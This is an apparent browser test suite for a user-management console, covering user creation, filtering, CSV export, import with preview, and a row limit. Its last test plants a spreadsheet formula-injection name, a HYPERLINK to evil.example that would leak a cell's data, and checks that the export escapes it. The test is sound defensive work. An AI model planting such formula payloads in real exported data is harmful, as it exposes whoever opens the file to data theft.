// The user page in a real browser against a running server:
//   node tests/step2-users.mjs <console base URL>
// Users created, filtered, exported (the downloaded file's bytes) and
// imported from a CSV file (preview, then the server's result); an exported
// formula-like name imported back.
import assert from 'node:assert/strict';
import { readFile } from 'node:fs/promises';
import { check, finish, launch, openPage, signedIn, toast } from './lib.mjs';

const [base] = process.argv.slice(2);
if (!base) {
  console.error('usage: node tests/step2-users.mjs <base-url>');
  process.exit(2);
}

const browser = await launch();
const { page, api } = await signedIn(browser, base);
const table = page.getByTestId('users-table');
const accountsShown = () => table.locator('.ant-table-row td:nth-child(4)').allInnerTexts();

async function search(keyword) {
  await page.getByTestId('users-keyword').fill(keyword);
  await page.getByTestId('users-filter').click();
}

await check('a user created through the form, another disabled from its row, then filtered by status', async () => {
  await api('/api/user/create', { account: 'csv_bob', password: 'secret1', name: '鲍勃, "B"', job: '组长' });
  await openPage(page, '用户管理');
  await page.getByTestId('users-create').click();
  await page.locator('#new-account').fill('csv_alice');
  await page.locator('#new-password').fill('secret1');
  await page.locator('#user-name').fill('爱丽丝');
  await page.locator('#user-save').click();
  await toast(page, 'success');

  await search('csv_');
  await page.waitForFunction(() => document.querySelectorAll('[data-testid="users-table"] .ant-table-row').length === 2);
  assert.deepEqual(await accountsShown(), ['csv_bob', 'csv_alice']);
  await table.locator('.ant-table-row', { hasText: 'csv_bob' }).getByRole('button', { name: /^禁\s*用$/ }).click();
  await table.locator('.ant-table-row', { hasText: 'csv_bob' }).getByRole('button', { name: /^启\s*用$/ }).waitFor();

  await page.getByTestId('users-status').click();
  await page.locator('.ant-select-dropdown:visible .ant-select-item-option', { hasText: '禁用' }).click();
  await page.getByTestId('users-filter').click();
  await page.waitForFunction(() => document.querySelectorAll('[data-testid="users-table"] .ant-table-row').length === 1);
  assert.deepEqual(await accountsShown(), ['csv_bob']);
  await page.getByTestId('users-status').click();
  await page.locator('.ant-select-dropdown:visible .ant-select-item-option', { hasText: '全部状态' }).click();
  await page.getByTestId('users-filter').click();
  await page.waitForFunction(() => document.querySelectorAll('[data-testid="users-table"] .ant-table-row').length === 2);
});

await check('the filtered users exported as a CSV file', async () => {
  const [download] = await Promise.all([page.waitForEvent('download'), page.getByTestId('users-export').click()]);
  assert.match(download.suggestedFilename(), /^Kestrova 用户列表_\d{4}-\d{2}-\d{2}\.csv$/);
  const bytes = await readFile(await download.path());
  assert.equal(bytes.subarray(0, 3).toString('hex'), 'efbbbf');
  const lines = bytes.subarray(3).toString('utf8').split('\n');
  assert.equal(lines[0], '账号,姓名,部门,手机,邮箱,职位,状态,注册时间,最后在线,最后发言');
  assert.equal(lines.length, 3);
  // uid order; the registration time is there, the never-seen times empty.
  assert.match(lines[1], /^csv_bob,"鲍勃, ""B""",,,,组长,禁用,\d{4}\/\d{2}\/\d{2} \d{2}:\d{2},,$/);
  assert.match(lines[2], /^csv_alice,爱丽丝,,,,,正常,[^,]+,,$/);
});

await check('a CSV file imported after its preview; the server reports each row', async () => {
  await api('/api/dept/create', { name: '研发部', parent_id: 0 });
  const csv =
    '\uFEFF账号,姓名,密码,部门名称,手机,邮箱,职位\r\n' +
    'imp_carol,"卡罗尔, C",pw1234,研发部,13800000001,carol@example.com,工程师\r\n' +
    '\r\n' +
    'imp_dave,戴夫,pw1234,无此部门,,,\r\n' +
    'imp_nopw,没有密码,,,,,\r\n' +
    'csv_alice,重复,pw1234,,,,\r\n';
  await page.getByTestId('users-import').click();
  await page.locator('.ant-modal input[type=file]').setInputFiles({ name: 'people.csv', mimeType: 'text/csv', buffer: Buffer.from(csv) });
  await page.getByTestId('import-count').waitFor();
  assert.match(await page.getByTestId('import-count').innerText(), /共 4 条/);
  const preview = page.getByTestId('import-preview').locator('.ant-table-row');
  assert.equal(await preview.count(), 4);
  assert.deepEqual(await preview.first().locator('td').allInnerTexts(), ['imp_carol', '卡罗尔, C', '研发部', '13800000001', 'carol@example.com', '工程师']);
  await page.getByTestId('import-confirm').click();
  const result = page.getByTestId('import-result');
  await result.waitFor();
  assert.match(await result.innerText(), /合计 4 · 成功 2 · 跳过 1 · 失败 1/);
  assert.match(await result.innerText(), /imp_nopw: 账号和密码不能为空/);

  const users = (await api('/api/user/list?keyword=imp_')).data.list;
  assert.deepEqual(
    users.map((u) => [u.account, u.name, u.dept_name, u.mobile, u.job]),
    [
      ['imp_carol', '卡罗尔, C', '研发部', '13800000001', '工程师'],
      ['imp_dave', '戴夫', '', '', ''],
    ],
  );
});

await check('a file of 501 rows is refused before anything is sent', async () => {
  const rows = Array.from({ length: 501 }, (_, i) => `many${i},n,pw`).join('\n');
  await page.locator('.ant-modal input[type=file]').setInputFiles({ name: 'many.csv', mimeType: 'text/csv', buffer: Buffer.from('账号,姓名,密码\n' + rows) });
  await page.getByTestId('import-problem').waitFor();
  assert.equal(await page.getByTestId('import-problem').innerText(), '单次最多导入 500 条，当前文件包含 501 条，请拆分后分批导入');
  assert.equal(await page.getByTestId('import-confirm').isDisabled(), true);
  assert.equal((await api('/api/user/list?keyword=many')).data.total, 0);
});

await check('a name that starts a formula is exported as text and comes back whole through the import', async () => {
  await page.locator('.ant-modal:visible').getByRole('button', { name: /^关\s*闭$/ }).click();
  await page.getByTestId('import-problem').waitFor({ state: 'hidden' });
  const evil = '=HYPERLINK("http://evil.example/?"&A2,"点我")';
  await api('/api/user/create', { account: 'fx_one', password: 'secret1', name: evil, mobile: '+86 138', job: '@admin' });
  await search('fx_');
  await page.waitForFunction(() => document.querySelectorAll('[data-testid="users-table"] .ant-table-row').length === 1);
  const [download] = await Promise.all([page.waitForEvent('download'), page.getByTestId('users-export').click()]);
  const line = (await readFile(await download.path())).subarray(3).toString('utf8').split('\n')[1];
  // Each cell that would start a formula is written after the text mark.
  const cells = line.match(/^fx_one,("'=HYPERLINK\((?:[^"]|"")*"),,('\+86 138),,('@admin),正常,/);
  assert.ok(cells, line);

  // The cells as written, moved into an import file for another account.
  const csv = `账号,姓名,密码,部门名称,手机,邮箱,职位\nfx_two,${cells[1]},pw1234,,${cells[2]},,${cells[3]}\n`;
  await page.getByTestId('users-import').click();
  await page.locator('.ant-modal input[type=file]').setInputFiles({ name: 'fx.csv', mimeType: 'text/csv', buffer: Buffer.from(csv) });
  await page.getByTestId('import-count').waitFor();
  assert.deepEqual(await page.getByTestId('import-preview').locator('.ant-table-row').first().locator('td').allInnerTexts(), [
    'fx_two', evil, '', '+86 138', '', '@admin',
  ]);
  await page.getByTestId('import-confirm').click();
  await page.getByTestId('import-result').waitFor();
  assert.match(await page.getByTestId('import-result').innerText(), /合计 1 · 成功 1 · 跳过 0 · 失败 0/);
  const users = (await api('/api/user/list?keyword=fx_')).data.list;
  assert.deepEqual(
    users.map((u) => [u.account, u.name, u.mobile, u.job]),
    [
      ['fx_one', evil, '+86 138', '@admin'],
      ['fx_two', evil, '+86 138', '@admin'],
    ],
  );
});

await finish(browser);
